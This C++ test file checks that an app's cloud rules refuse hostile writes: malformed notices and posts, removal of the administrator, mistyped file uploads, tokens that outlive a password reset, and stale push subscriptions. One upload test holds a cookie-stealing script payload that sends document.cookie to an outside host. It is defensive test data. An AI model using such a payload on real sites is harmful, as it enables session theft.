// Writes a hostile member makes past the application, through its own raw clients (CloudPeer), that the
// cloud alone must refuse while the application's own write of the same place goes: notices without their
// text, posts in no section, files whose content is not their declared type, identity tokens that outlive
// the password reset that took the account back, push subscriptions that outlive leaving, and a group left
// without its administrator.
#include <functional>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "core/MyTD_CloudRules.h"
#include "platform/cloud/auth/server.h"
#include "platform/cloud/database/server.h"
#include "platform/cloud/errors.h"
#include "platform/cloud/push/client.h"
#include "platform/cloud/push/server.h"
#include "platform/cloud/storage/server.h"
#include "platform/foundation/log.h"
#include "platform/net/url_request.h"
#include "tests/core/application_nodes.h"
#include "tests/core/rule_roles_scene.h"
#include "tests/support/cloud_peer.h"
#include "tests/support/error_code.h"
#include "tests/support/json.h"
#include "tests/support/test_world.h"

namespace tandivo::test {
namespace {

using nlohmann::json;
using Nodes = ApplicationNodes;

// A notice is a sentence about its sender: without its text it says nothing, and no notice goes without it.
TEST(MyTD_HostileWritesTest, ANoticeWithoutItsTextIsRefused) {
    RuleRolesScene scene(MyTD_CloudRules::rulesFolder());
    ASSERT_FALSE(scene.loadError());
    const std::string at = Nodes::path("conversations/group/messages/n1");
    for (const bool withText : {true, false}) {
        SCOPED_TRACE(withText ? "the application's notice" : "the notice without its text");
        scene.setTree("active", false);
        json notice = Nodes::systemMessage("n1", "group", "active", "strloc_mytd_Message_System_Left");
        if (!withText) notice["details"].erase("text");
        EXPECT_EQ(!scene.peer("active").write(at, notice), withText);
    }
}

// A post is shown in its section: one whose section id names no section would be shown nowhere. The section
// is looked up by a path made of the id, which drops empty parts, so ids with slashes are refused outright.
TEST(MyTD_HostileWritesTest, APostNamesASectionThatExists) {
    RuleRolesScene scene(MyTD_CloudRules::rulesFolder());
    ASSERT_FALSE(scene.loadError());
    struct Case {
        const char* what;
        std::string sectionId;
        bool accepted;
    };
    const std::vector<Case> cases = {
        {"the normal section", "normal", true},
        {"a slash after it", "normal/", false},
        {"250 slashes after it", "normal" + std::string(250, '/'), false},
        {"a slash before it", "/normal", false},
        {"slashes around it", "//normal//", false},
        {"empty", "", false},
        {"a section nobody made", "elsewhere", false},
    };
    const std::string at = Nodes::path("posts/p1");
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        scene.setTree("outsider", false);
        EXPECT_EQ(!scene.peer("outsider").write(at, Nodes::post("p1", "outsider", "normal"), true), true) << "made in normal";
        // Moved later by its author, as the editor does.
        EXPECT_EQ(!scene.peer("outsider").write(at + "/details", {{"sectionId", c.sectionId}}, true), c.accepted) << "moved";
        ASSERT_FALSE(scene.server().setValue(at, nullptr));
        EXPECT_EQ(!scene.peer("outsider").write(at, Nodes::post("p1", "outsider", c.sectionId), true), c.accepted) << "made";
    }
}

// A group with an administrator keeps one: its administrator hands the role on, but a write that leaves the
// group without any would leave nobody able to change it or invite again.
TEST(MyTD_HostileWritesTest, AGroupWithAnAdministratorKeepsOne) {
    RuleRolesScene scene(MyTD_CloudRules::rulesFolder());
    ASSERT_FALSE(scene.loadError());
    const std::string details = Nodes::path("conversations/group/info/details");
    struct Case {
        const char* what;
        json value;  // merged into the details
        const char* administrator;  // after the write
    };
    const std::vector<Case> cases = {
        {"handed to an active member", {{"adminId", "active"}}, "active"},
        {"removed", {{"adminId", nullptr}}, "admin"},
        {"removed beside a rename", {{"adminId", nullptr}, {"name", "Ward 4"}}, "admin"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        scene.setTree("admin", false);
        EXPECT_EQ(!scene.peer("admin").write(details, c.value, true), c.administrator == std::string("active"));
        EXPECT_EQ(scene.server().value(details + "/adminId"), c.administrator);
    }
    scene.setTree("admin", false);
    EXPECT_TRUE(scene.peer("admin").write(details + "/adminId", nullptr)) << "the administrator's id deleted alone";
    EXPECT_EQ(scene.server().value(details + "/adminId"), "admin");
}

// Pictures, documents and films start with their type's signature: content that does not is refused under
// that type, whatever the folder's rules allow, and every file is served under its declared type alone.
TEST(MyTD_HostileWritesTest, AFileStartsAsItsDeclaredTypeAndIsServedWithoutSniffing) {
    platform::LogCapture log;
    TestWorld world{{{"database.wire", "json"}}};
    ASSERT_FALSE(MyTD_CloudRules::loadRules(world.world()));
    CloudPeer ana(world, "ana");
    const std::string script = "<script>document.location='https://example.com/?'+document.cookie</script>";
    const std::string jpeg = std::string("\xFF\xD8\xFF\xE0", 4) + "JFIF rest of a picture";
    const std::string png = std::string("\x89PNG\r\n\x1A\n", 8) + "rest of a picture";
    const std::string pdf = "%PDF-1.7\nrest of a document";
    const std::string mp4 = std::string("\0\0\0\x18", 4) + "ftypmp42 rest of a film";
    struct Case {
        const char* what;
        std::string folder;
        std::string bytes;
        std::string type;
        bool accepted;
    };
    const std::string picture = Nodes::path("users/ana/details/image/");
    const std::string media = Nodes::path("posts/p9/main/media/");
    const std::vector<Case> cases = {
        {"a picture as a picture", picture, jpeg, "image/jpeg", true},
        {"a png as a png", picture, png, "image/png", true},
        {"a script as a picture", picture, script, "image/jpeg", false},
        {"a script as a png", picture, script, "image/png", false},
        {"a png as a jpeg", picture, png, "image/jpeg", false},
        {"a jpeg's signature cut short", picture, "\xFF\xD8", "image/jpeg", false},
        {"an empty picture", picture, "", "image/jpeg", false},
        {"a script as bytes, as the application uploads", picture, script, "application/octet-stream", true},
        {"a document as a document", media, pdf, "application/pdf", true},
        {"a script as a document", media, script, "application/pdf", false},
        {"a film as a film", media, mp4, "video/mp4", true},
        {"a script as a film", media, script, "video/mp4", false},
    };
    auto& storage = world.world().shared<platform::cloud::StorageServer>();
    int n = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const std::string path = c.folder + "f" + std::to_string(++n);
        const platform::OptionalError refused = ana.putBytes(path, c.bytes, c.type);
        EXPECT_EQ(!refused, c.accepted) << (refused ? refused->text() : "");
        if (!c.accepted) continue;
        const auto address = ana.address(path);
        ASSERT_TRUE(address.ok());
        platform::net::UrlRequest request;
        request.url = *address.value;
        const auto served = storage.serve(request);
        EXPECT_EQ(served.status, 200);
        EXPECT_EQ(served.headers.at("Content-Type"), c.type);
        EXPECT_EQ(served.headers.at("X-Content-Type-Options"), "nosniff");
    }
}

// Whoever signed up with an address not theirs holds the account until its owner resets the password
// there; from that moment the tokens issued before stop speaking for the account at every service, the
// database's open session included, while the owner's new session works.
TEST(MyTD_HostileWritesTest, TokensIssuedBeforeAPasswordResetAreRefusedEverywhereAtOnce) {
    platform::LogCapture log;
    TestWorld world{{{"database.wire", "json"}, {"auth.pbkdf2Iterations", "1"}}};
    ASSERT_FALSE(MyTD_CloudRules::loadRules(world.world()));
    ASSERT_FALSE(world.world().shared<platform::cloud::DatabaseServer>().setValue(
        Nodes::path("sections/normal/details"), {{"sectionId", "normal"}, {"section_type", "SECTION_TYPE_NORMAL"}}));
    auto& auth = world.world().shared<platform::cloud::AuthServer>();
    auto& push = world.world().shared<platform::cloud::PushServer>();
    const auto squatted = auth.signUp("ward@example.com", "squatter");
    ASSERT_TRUE(squatted.ok());
    const std::string uid = squatted.value->user.uid;
    const std::string oldToken = squatted.value->idToken;

    CloudPeer squatter(world, "");
    squatter.device().credentials().set({uid, oldToken});
    const auto writes = [&](CloudPeer& peer, const std::string& token, const std::string& name) {
        const std::string registration = push.registerDevice(peer.device().name()).value.value();
        std::vector<bool> accepted;
        accepted.push_back(!peer.write(Nodes::path("posts/" + name), Nodes::post(name, uid, "normal"), true));
        accepted.push_back(!peer.put(Nodes::path("users/" + uid + "/details/image/" + name + ".jpg"), "a face"));
        accepted.push_back(!push.subscribe(registration, "invitations_" + uid, token));
        return accepted;
    };
    EXPECT_EQ(writes(squatter, oldToken, "before"), std::vector<bool>(3, true)) << "the squatter's, before the reset";

    ASSERT_FALSE(auth.sendPasswordReset("ward@example.com"));
    ASSERT_FALSE(auth.confirmPasswordReset(auth.passwordResetOutbox().back().code, "owner's own"));
    EXPECT_EQ(auth.verifyIdToken(oldToken).error->code, code(platform::cloud::AuthError::InvalidUserToken));
    EXPECT_EQ(writes(squatter, oldToken, "after"), std::vector<bool>(3, false)) << "the squatter's, after the reset";
    EXPECT_TRUE(world.world().shared<platform::cloud::DatabaseServer>().value(Nodes::path("posts/after")).is_null());

    const auto owned = auth.signIn("ward@example.com", "owner's own");
    ASSERT_TRUE(owned.ok());
    CloudPeer owner(world, uid);
    owner.device().credentials().set({uid, owned.value->idToken});
    EXPECT_EQ(writes(owner, owned.value->idToken, "owner"), std::vector<bool>(3, true)) << "the owner's new session";
}

// A conversation's topic carries its messages to its members: a subscription ends at the service when its
// member leaves or is taken out, whatever that member's Device does, while the members who stay still get them.
TEST(MyTD_HostileWritesTest, APushSubscriptionEndsWhenItsMemberLeavesTheConversation) {
    struct Case {
        const char* what;
        std::function<platform::OptionalError(RuleRolesScene&)> leave;
    };
    const std::vector<Case> cases = {
        {"leaves", [](RuleRolesScene& scene) {
             return scene.peer("active").write(Nodes::path("conversations/group/info/users/active"), {{"status", "LEFT"}}, true);
         }},
        {"is taken out", [](RuleRolesScene& scene) {
             return scene.server().setValue(Nodes::path("conversations/group/info/users/active"), nullptr);
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        RuleRolesScene scene(MyTD_CloudRules::rulesFolder());
        ASSERT_FALSE(scene.loadError());
        scene.setTree("active", false);
        auto& push = scene.peer("active").device().world().shared<platform::cloud::PushServer>();
        for (const std::string& role : std::vector<std::string>{"active", "owner"}) {
            platform::Device& device = scene.peer(role).device();
            device.shared<platform::cloud::PushClient>();  // the application that gets the messages
            const std::string registration = push.registerDevice(device.name()).value.value();
            ASSERT_FALSE(push.subscribe(registration, "group", device.credentials().get().idToken)) << role;
        }
        EXPECT_EQ(push.sendToTopic("group", {}).value.value_or(-1), 2) << "both members";
        ASSERT_FALSE(c.leave(scene));
        EXPECT_EQ(push.sendToTopic("group", {}).value.value_or(-1), 1) << "the member who stays";
        EXPECT_EQ(push.topicsOf(scene.peer("active").device().name()), std::vector<std::string>{}) << "ended at the service";
        EXPECT_EQ(push.topicsOf(scene.peer("owner").device().name()), std::vector<std::string>{"group"});
    }
}

}  // namespace
}  // namespace tandivo::test
